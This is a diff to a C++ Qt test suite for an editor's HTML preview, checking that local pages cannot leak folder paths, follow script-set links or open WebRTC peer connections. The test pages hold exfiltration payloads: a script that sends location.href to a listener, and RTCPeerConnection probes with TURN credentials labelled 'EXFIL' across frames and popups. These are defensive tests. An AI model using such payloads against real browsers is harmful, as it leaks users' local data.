@@ -83,6 +83,23 @@ protected:
         main_->CreateDocWindow(false, path);
         return main_->ActiveDocWindow();
     }
+    // Opens a file in a shown, maximised window and previews it: null unless
+    // the load and its one refresh are done.
+    TfmEditor* PreviewShown(const QString& path)
+    {
+        TfmEditor* w = Open(path);
+        if (!w)
+            return nullptr;
+        main_->resize(900, 700);
+        main_->show();
+        w->showMaximized();
+        if (!QTest::qWaitForWindowExposed(main_.get()))
+            return nullptr;
+        w->SetPage(1);
+        if (!WaitFor([&] { return w->Preview->RefreshesDone() == 1 && !w->Preview->Loading(); }))
+            return nullptr;
+        return w;
+    }
 
     QTemporaryDir prog_;
     QTemporaryDir docs_;
@@ -254,6 +271,7 @@ public:
                 ++connections;
                 QObject::connect(s, &QTcpSocket::readyRead, s, [this, s] {
                     const QByteArray request = s->readAll();
+                    raw += request;
                     requests << QString::fromLatin1(request.left(request.indexOf('\r')));
                     if (!body_.isEmpty()) {
                         s->write("HTTP/1.0 200 OK\r\nContent-Type: text/html; charset=utf-8\r\nConnection: close\r\n\r\n" + body_);
@@ -267,6 +285,7 @@ public:
     quint16 Port() const { return server_.serverPort(); }
     int connections = 0;
     QStringList requests;
+    QByteArray raw; // every byte received, headers included
 
 private:
     QTcpServer server_;
@@ -463,14 +482,8 @@ document.addEventListener('click', function (e) {
     page.replace(QStringLiteral("UPORT"), QString::number(stun.localPort()));
     page.replace(QStringLiteral("PORT"), QString::number(listener.Port()));
     const QString path = WriteFile(QStringLiteral("site/page.html"), page.toUtf8());
-    TfmEditor* w = Open(path);
+    TfmEditor* w = PreviewShown(path);
     ASSERT_NE(w, nullptr);
-    main_->resize(900, 700);
-    main_->show();
-    w->showMaximized();
-    ASSERT_TRUE(QTest::qWaitForWindowExposed(main_.get()));
-    w->SetPage(1);
-    ASSERT_TRUE(WaitFor([&] { return w->Preview->RefreshesDone() == 1 && !w->Preview->Loading(); }));
     QWebEnginePage* view = w->Preview->WebBrowser->page();
     ASSERT_TRUE(WaitFor([&] {
         return RunScript(view, QStringLiteral("['pcMain','pcBlank','pcIndexed','pcNested','pcSrcdoc','pcData'].every(function (k) { return k in R; })"))
@@ -505,28 +518,239 @@ document.addEventListener('click', function (e) {
     EXPECT_TRUE(WaitFor([&] { return listener.requests.join(u'|').contains(QStringLiteral("GET /clicked")); }, 5000))
         << listener.requests.join(u'|').toStdString();
     EXPECT_FALSE(listener.requests.join(u'|').contains(QStringLiteral("/away")));
+    // Nothing of the folder travels with the user's click (no referrer).
+    EXPECT_FALSE(listener.raw.contains(QFileInfo(docs_.path()).fileName().toUtf8())) << listener.raw.toStdString();
+}
+
+// A link whose address a script set or changed is not the user's choice: a
+// click on it goes nowhere, wherever it is, and the address the page reads
+// names no folder of the disk, only the page's own file.
+TEST_F(PreviewPageTest, ScriptSetLinkGoesNowhereAndThePageSeesNoFolderPath)
+{
+    struct Case {
+        const char* name;
+        const char* body;
+        QPoint click;
+    };
+    const Case cases[] = {
+        // A transparent link over the whole page, its address set by script.
+        {"set", R"(<a id="link" href="#" style="position:fixed;left:0;top:0;right:0;bottom:0;display:block;opacity:0"></a>
+<script>document.getElementById('link').href = 'http://127.0.0.1:PORT/full-link?where=' + encodeURIComponent(location.href);</script>)",
+         QPoint(350, 250)},
+        // A link written in the page whose address a script extended (the fragment too reaches the page left for).
+        {"changed", R"(<a id="link" href="http://127.0.0.1:PORT/written" style="position:absolute;left:0;top:0;width:300px;height:200px;display:block">go</a>
+<script>document.getElementById('link').href += '#' + encodeURIComponent(location.href);</script>)",
+         QPoint(20, 20)},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.name);
+        TLoopbackListener listener;
+        ASSERT_TRUE(listener.Port() != 0);
+        QString page = QStringLiteral("<!DOCTYPE html><html><head><meta charset=\"utf-8\"><title>%1</title></head>"
+                                      "<body style=\"margin:0;height:600px\">%2<script>var R = [location.href, document.URL, "
+                                      "document.baseURI, document.getElementById('link').href];</script></body></html>")
+                           .arg(QLatin1String(c.name), QLatin1String(c.body));
+        page.replace(QStringLiteral("PORT"), QString::number(listener.Port()));
+        const QString path = WriteFile(QStringLiteral("%1.html").arg(QLatin1String(c.name)), page.toUtf8());
+        TfmEditor* w = PreviewShown(path);
+        ASSERT_NE(w, nullptr);
+        QWebEnginePage* view = w->Preview->WebBrowser->page();
+        // What the page reads of its own address: its file's name, no folder.
+        const QString seen = RunScript(view, QStringLiteral("R.join(' ')"));
+        EXPECT_TRUE(seen.contains(QStringLiteral("/%1.html").arg(QLatin1String(c.name)))) << seen.toStdString();
+        EXPECT_FALSE(seen.contains(QFileInfo(docs_.path()).fileName())) << seen.toStdString();
+        EXPECT_FALSE(seen.contains(QStringLiteral("/tmp"))) << seen.toStdString();
+        // The user sees the file itself.
+        EXPECT_EQ(w->Preview->cbURLs->currentText(), path);
+
+        QWidget* surface = w->Preview->WebBrowser->focusProxy();
+        ASSERT_NE(surface, nullptr);
+        ASSERT_TRUE(WaitFor([&] { return surface->isVisible() && surface->width() > 400; }, 5000));
+        WaitFor([] { return false; }, 300);
+        QTest::mouseMove(surface, c.click);
+        WaitFor([&] { return w->Preview->StatusText->text().contains(QStringLiteral("127.0.0.1")); }, 3000);
+        QTest::mouseClick(surface, Qt::LeftButton, {}, c.click);
+        WaitFor([] { return false; }, 1500);
+        EXPECT_EQ(listener.connections, 0) << listener.raw.toStdString();
+        EXPECT_TRUE(IsLocalPageUrl(view->url())) << view->url().toString().toStdString();
+        w->close();
+    }
+}
+
+
+// Every window and frame a page can make or reach is without peer
+// connections before the page's script gets it: popups (with and without a
+// click), a window from document.open's three-argument form, frames written
+// in the page (reached by name at once), frames of a popup and of a frame.
+TEST_F(PreviewPageTest, NoWindowOrFrameOfALocalPageMakesPeerConnections)
+{
+    TLoopbackListener listener;
+    QUdpSocket stun;
+    ASSERT_TRUE(listener.Port() != 0);
+    ASSERT_TRUE(stun.bind(QHostAddress::LocalHost, 0));
+    int datagrams = 0;
+    QObject::connect(&stun, &QUdpSocket::readyRead, &stun, [&] {
+        while (stun.hasPendingDatagrams()) {
+            stun.receiveDatagram();
+            ++datagrams;
+        }
+    });
+    WriteFile(QStringLiteral("inner.html"), "<p>inner</p>");
+    const QString svg = QStringLiteral("<?xml version=\"1.0\"?><!DOCTYPE svg [<!ENTITY e '>'>]><!-- > --><svg xmlns='http://www.w3.org/2000/svg'>"
+                                       "<script>parent.postMessage('Svg:' + typeof RTCPeerConnection + ',' + typeof webkitRTCPeerConnection, '*');"
+                                       "</script></svg>");
+    WriteFile(QStringLiteral("picture.svg"), svg.toUtf8());
+    QString page = QStringLiteral(R"(<!DOCTYPE html><html><head><meta charset="utf-8"><title>windows</title></head>
+<body style="height:600px"><div id="box" style="display:none">
+<iframe name="plain"></iframe><iframe name="blankSrc" src="about:blank"></iframe><iframe name="byDocument"></iframe>
+<iframe name="sandboxed" sandbox="allow-scripts allow-same-origin"></iframe><iframe name="loading" src="inner.html"></iframe>
+<iframe name="srcdoc" srcdoc="<p>x</p>"></iframe><iframe src="picture.svg"></iframe>
+<object name="object" data="inner.html"></object><iframe src="DATASVG"></iframe><iframe id="blobFrame"></iframe>
+</div>
+<script>
+var R = {};
+// What a window offers: each constructor, and whether an offer is made.
+function peer(win, tag) {
+  if (!win) { R[tag] = 'no window'; return; }
+  var out = [];
+  try {
+    ['RTCPeerConnection', 'webkitRTCPeerConnection'].forEach(function (n) { out.push(n + ':' + typeof win[n]); });
+    var PC = win.RTCPeerConnection || win.webkitRTCPeerConnection;
+    if (!PC) { R[tag] = out.join(','); return; }
+    var pc = new PC({ iceServers: [{ urls: 'turn:127.0.0.1:PORT?transport=tcp', username: 'EXFIL-' + tag, credential: 'x' },
+                                   { urls: 'stun:127.0.0.1:UPORT' }] });
+    pc.createDataChannel('x');
+    R[tag] = out.concat('made').join(',');
+    pc.createOffer().then(function (o) { R[tag] += ',offer'; return pc.setLocalDescription(o); });
+  } catch (e) { R[tag] = out.concat('refused').join(','); }
+}
+function attempt(tag, get) { try { peer(get(), tag); } catch (e) { R[tag] = 'no window'; } }
+function later(tag, get) { setTimeout(function () { attempt(tag, get); }, 300); }
+// Documents that are no HTML pages say what they found themselves.
+R.DataSvg = R.BlobSvg = 'no window';
+addEventListener('message', function (e) { var m = /^(\w+):(.*)$/.exec(e.data); if (m) R[m[1]] = m[2]; });
+document.getElementById('blobFrame').src = URL.createObjectURL(new Blob([SVGSOURCE.replace('Svg:', 'BlobSvg:')], { type: 'image/svg+xml' }));
+function windows(prefix) {
+  var w = null;
+  attempt(prefix + 'Popup', function () { return w = window.open(''); });
+  later(prefix + 'PopupLater', function () { return w; });
+  attempt(prefix + 'PopupBlank', function () { return window.open('about:blank', 'named'); });
+  attempt(prefix + 'DocumentOpen', function () { return document.open('', 'other', ''); });
+  attempt(prefix + 'PopupFrame', function () {
+    var d = window.open('', 'third').document;
+    return d.body.appendChild(d.createElement('iframe')).contentWindow;
+  });
+}
+// Frames written in the page, reached at once by name or number.
+attempt('Main', function () { return window; });
+attempt('Plain', function () { return plain; });
+attempt('BlankSrc', function () { return frames.blankSrc; });
+attempt('ByDocument', function () { return document.byDocument; });
+attempt('Sandboxed', function () { return sandboxed; });
+attempt('Loading', function () { return loading; });
+attempt('Srcdoc', function () { return frames.srcdoc; });
+later('PlainLater', function () { return plain; });
+later('LoadingLater', function () { return loading; });
+// A frame's own window and frames.
+attempt('FramePopup', function () { return plain.open(''); });
+attempt('FrameFrame', function () {
+  var d = frames.blankSrc.document;
+  return d.body.appendChild(d.createElement('iframe')).contentWindow;
+});
+// A script inserted together with a frame that loads an address.
+(function () {
+  var holder = document.createElement('div'), f = document.createElement('iframe'), s = document.createElement('script');
+  f.name = 'together'; f.src = 'inner.html';
+  s.textContent = "attempt('Together', function () { return together; });";
+  holder.append(f, s);
+  document.getElementById('box').appendChild(holder);
+})();
+// A custom element inserted together with a frame.
+customElements.define('x-reach', class extends HTMLElement {
+  connectedCallback() { attempt('Custom', function () { return frames.customFrame; }); }
+});
+document.getElementById('box').insertAdjacentHTML('beforeend', '<iframe name="customFrame" src="inner.html"></iframe><x-reach></x-reach>');
+// A frame and a script written by a script.
+document.write('<div style="display:none"><iframe name="written" src="inner.html"></iframe></div><script>attempt("Written", function () { return written; });<\/script>');
+// The object's frame, asked for on every turn until it is there.
+(function poll(n) {
+  try { if (frames.object && typeof frames.object.document === 'object' || n > 200) { attempt('Object', function () { return frames.object; }); return; } } catch (e) {}
+  setTimeout(function () { poll(n + 1); }, 0);
+})(0);
+windows('');
+document.addEventListener('click', function () { R.clicked = 1; windows('Click'); });
+</script></body></html>)");
+    page.replace(QStringLiteral("DATASVG"), QStringLiteral("data:image/svg+xml,")
+                                                 + QString::fromLatin1(QUrl::toPercentEncoding(QString(svg).replace(QStringLiteral("Svg:"), QStringLiteral("DataSvg:")))));
+    page.replace(QStringLiteral("SVGSOURCE"),
+                 QStringLiteral("'%1'").arg(QString(svg).replace(u'\'', QStringLiteral("\\'")).replace(u'<', QStringLiteral("\\x3c"))));
+    page.replace(QStringLiteral("UPORT"), QString::number(stun.localPort()));
+    page.replace(QStringLiteral("PORT"), QString::number(listener.Port()));
+    const QString path = WriteFile(QStringLiteral("windows.html"), page.toUtf8());
+    TfmEditor* w = PreviewShown(path);
+    ASSERT_NE(w, nullptr);
+    QWebEnginePage* view = w->Preview->WebBrowser->page();
+    QWidget* surface = w->Preview->WebBrowser->focusProxy();
+    ASSERT_NE(surface, nullptr);
+    ASSERT_TRUE(WaitFor([&] { return surface->isVisible() && surface->width() > 200; }, 5000));
+    // A click on the page (the view may take a moment to take clicks on a busy machine).
+    for (int i = 0; i < 5 && RunScript(view, QStringLiteral("String(R.clicked)")) != QStringLiteral("1"); ++i) {
+        WaitFor([] { return false; }, 300);
+        QTest::mouseMove(surface, QPoint(400, 300));
+        QTest::mouseClick(surface, Qt::LeftButton, {}, QPoint(400, 300));
+        WaitFor([&] { return RunScript(view, QStringLiteral("String(R.clicked)")) == QStringLiteral("1"); }, 2000);
+    }
+    QStringList all;
+    for (const char* tag : {"Main", "Plain", "BlankSrc", "ByDocument", "Sandboxed", "Loading", "Srcdoc", "PlainLater",
+                            "LoadingLater", "FramePopup", "FrameFrame", "Together", "Custom", "Written", "Object", "Svg", "DataSvg", "BlobSvg"})
+        all << QLatin1String(tag);
+    for (const QString& prefix : {QString(), QStringLiteral("Click")})
+        for (const char* kind : {"Popup", "PopupLater", "PopupBlank", "DocumentOpen", "PopupFrame"})
+            all << prefix + QLatin1String(kind);
+    const QString keys = QStringLiteral("['%1']").arg(all.join(QStringLiteral("','")));
+    ASSERT_TRUE(WaitFor([&] {
+        return RunScript(view, keys + QStringLiteral(".every(function (k) { return k in R; })")) == QStringLiteral("true");
+    }, 15000)) << RunScript(view, QStringLiteral("JSON.stringify(R)")).toStdString();
+    WaitFor([] { return false; }, 2000); // offers, ICE gathering and late connections would show now
+    const QString none = QStringLiteral("RTCPeerConnection:undefined,webkitRTCPeerConnection:undefined");
+    for (const QString& tag : all) {
+        const QString got = RunScript(view, QStringLiteral("R.%1").arg(tag));
+        // A window the page never gets is as good as one without the constructors.
+        // A frame of another origin cannot even be asked ("refused").
+        EXPECT_TRUE(got == none || got == QStringLiteral("no window") || got == QStringLiteral("undefined,undefined")
+                    || got == QStringLiteral("refused"))
+            << tag.toStdString() << ": " << got.toStdString();
+    }
+    EXPECT_EQ(listener.connections, 0) << listener.requests.join(u'|').toStdString();
+    EXPECT_EQ(datagrams, 0);
 }
 
 TEST_F(PreviewPageTest, PageUnderAServerAddressTalksToItsServer)
 {
-    const QByteArray disk = PreviewLoadUrl(QUrl::fromLocalFile(docs_.filePath(QStringLiteral("pic.png")))).toEncoded();
-    TLoopbackListener server(QByteArrayLiteral(
-        "<html><head><title>server</title></head><body><script>"
-        "fetch('/data').then(function (r) { return r.text(); }).then(function () { document.title = 'answered'; },"
-        " function () { document.title = 'refused'; });</script><img id='disk' src='DISK'></body></html>")
-                                 .replace("DISK", disk));
-    ASSERT_TRUE(server.Port() != 0);
-    main_->AppOptions.ReplaceAddrs = true;
-    main_->ReplaceAddrsList = {{docs_.path() + u'/', QStringLiteral("http://127.0.0.1:%1/").arg(server.Port())}};
     const QString path = WriteFile(QStringLiteral("index.html"), "<p>local</p>");
     QImage picture(5, 3, QImage::Format_RGB32);
     picture.fill(Qt::blue);
     ASSERT_TRUE(picture.save(docs_.filePath(QStringLiteral("pic.png"))));
+    // The address under which the preview serves this folder's files.
     TfmEditor* w = Open(path);
     ASSERT_NE(w, nullptr);
     w->SetPage(1);
+    ASSERT_TRUE(WaitFor([&] { return w->Preview->RefreshesDone() == 1 && !w->Preview->Loading(); }));
+    QUrl disk = w->Preview->WebBrowser->page()->url();
+    ASSERT_TRUE(IsLocalPageUrl(disk)) << disk.toString().toStdString();
+    disk.setPath(QStringLiteral("/pic.png"));
+    w->SetPage(0);
+    TLoopbackListener server(QByteArrayLiteral(
+        "<html><head><title>server</title></head><body><script>"
+        "fetch('/data').then(function (r) { return r.text(); }).then(function () { document.title = 'answered'; },"
+        " function () { document.title = 'refused'; });</script><img id='disk' src='DISK'></body></html>")
+                                 .replace("DISK", disk.toEncoded()));
+    ASSERT_TRUE(server.Port() != 0);
+    main_->AppOptions.ReplaceAddrs = true;
+    main_->ReplaceAddrsList = {{docs_.path() + u'/', QStringLiteral("http://127.0.0.1:%1/").arg(server.Port())}};
+    w->SetPage(1);
     ASSERT_TRUE(WaitFor([&] {
-        return w->Preview->RefreshesDone() == 1 && !w->Preview->Loading()
+        return w->Preview->RefreshesDone() == 2 && !w->Preview->Loading()
             && w->Preview->WebBrowser->page()->title() == QStringLiteral("answered");
     }))
         << w->Preview->WebBrowser->page()->title().toStdString() << " " << server.requests.join(u'|').toStdString();
